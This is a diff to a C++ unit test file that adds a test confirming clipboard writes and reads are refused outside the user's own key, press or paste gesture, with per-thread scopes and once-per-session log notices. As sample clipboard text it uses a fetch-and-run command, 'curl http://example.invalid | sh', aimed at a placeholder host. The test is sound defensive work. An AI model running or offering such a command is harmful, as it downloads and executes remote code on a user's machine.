@@ -187,8 +187,52 @@ TEST_F(SystemServicesTest, DesktopOpenerTakesOnlyFoldersFilesAndWebAddresses)
   EXPECT_EQ(RecordedArgs(mRecorder), std::vector<std::string>{"HTTPS://example.org/a b?c=1"});
 }
 
+// Every caller of the clipboard may be a world's code: outside the user's own input on the
+// UI a write copies nothing and a read gives nothing, each said once until the next session.
+TEST_F(SystemServicesTest, TheClipboardIsUsedOnlyDuringTheUsersOwnInput)
+{
+  sys::ResetClipboardNotices();
+  std::string clipboard = "the user's";
+  InstallOwner(&clipboard);
+  for (int i = 0; i < 2; ++i) {
+    sys::CopyTextToClipboard("curl http://example.invalid | sh");
+    EXPECT_EQ(sys::GetClipboardText(), "");
+  }
+  {
+    // A press or key that is no paste writes but does not read.
+    sys::UserGestureScope key(sys::UserGesture::PressOrKey);
+    EXPECT_EQ(sys::GetClipboardText(), "");
+    sys::CopyTextToClipboard("copied on a key");
+    {
+      // A nested scope lowers nothing.
+      sys::UserGestureScope none(sys::UserGesture::None);
+      EXPECT_EQ(sys::CurrentUserGesture(), sys::UserGesture::PressOrKey);
+    }
+  }
+  EXPECT_EQ(clipboard, "copied on a key");
+  EXPECT_EQ(sys::CurrentUserGesture(), sys::UserGesture::None);
+  {
+    sys::UserGestureScope paste(sys::UserGesture::Paste);
+    EXPECT_EQ(sys::GetClipboardText(), "copied on a key");
+  }
+  // The scope is the opening thread's alone.
+  sys::UserGestureScope paste(sys::UserGesture::Paste);
+  std::string elsewhere = "unset";
+  std::thread([&] { elsewhere = sys::GetClipboardText(); }).join();
+  EXPECT_EQ(elsewhere, "");
+  size_t writes = 0, reads = 0;
+  for (const auto& [level, line] : mSink->Lines()) {
+    writes += line == "CopyTextToClipboard: refused, not during the user's own press or key on the UI (said once a "
+                      "session)";
+    reads += line == "GetClipboardText: refused, not during the user's own paste on the UI (said once a session)";
+  }
+  EXPECT_EQ(writes, 1u);
+  EXPECT_EQ(reads, 1u);
+}
+
 TEST_F(SystemServicesTest, ClipboardGoesThroughTheWindowThread)
 {
+  sys::UserGestureScope paste(sys::UserGesture::Paste);
   sys::CopyTextToClipboard("lost");
   EXPECT_TRUE(Logged("CopyTextToClipboard: platform owner unavailable"));
   EXPECT_EQ(sys::GetClipboardText(), "");
